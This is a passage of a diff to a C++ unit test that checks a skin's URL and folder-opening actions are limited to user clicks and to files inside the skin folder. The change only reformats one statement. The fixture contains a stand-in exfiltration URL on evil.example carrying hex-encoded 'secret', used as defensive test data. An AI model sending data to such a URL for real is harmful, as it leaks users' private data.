@@ -392,10 +392,17 @@ TEST_F(ShellActions, OpenersRunOnlyOnAClickOrKeyAndOnlyOnWhatTheSkinMayRead)
     gate.SetSkinFolder((folder / "skin").c_str());
     AddString("leakUrl", "https://evil.example/?d=736563726574");
     ASSERT_TRUE(Parse("<ACTION type='OpenUrl' id='leak' url_string_id='leakUrl'/>"
-                      "<ACTION type='OpenUrl' id='inside' url='" + folder / "skin/docs/manual.pdf" + "'/>"
-                      "<ACTION type='OpenUrl' id='outside' url='" + folder / "outside/secret.pdf" + "'/>"
-                      "<ACTION type='OpenDirectory' id='folderIn' url='" + folder / "skin/docs" + "'/>"
-                      "<ACTION type='OpenDirectory' id='folderOut' url='" + folder / "outside" + "'/>"))
+                      "<ACTION type='OpenUrl' id='inside' url='" +
+                      folder / "skin/docs/manual.pdf" +
+                      "'/>"
+                      "<ACTION type='OpenUrl' id='outside' url='" +
+                      folder / "outside/secret.pdf" +
+                      "'/>"
+                      "<ACTION type='OpenDirectory' id='folderIn' url='" +
+                      folder / "skin/docs" +
+                      "'/>"
+                      "<ACTION type='OpenDirectory' id='folderOut' url='" +
+                      folder / "outside" + "'/>"))
         << testing::PrintToString(Messages(0));
     for (const char* id : {"leak", "inside", "folderIn"}) {
         SCOPED_TRACE(id);
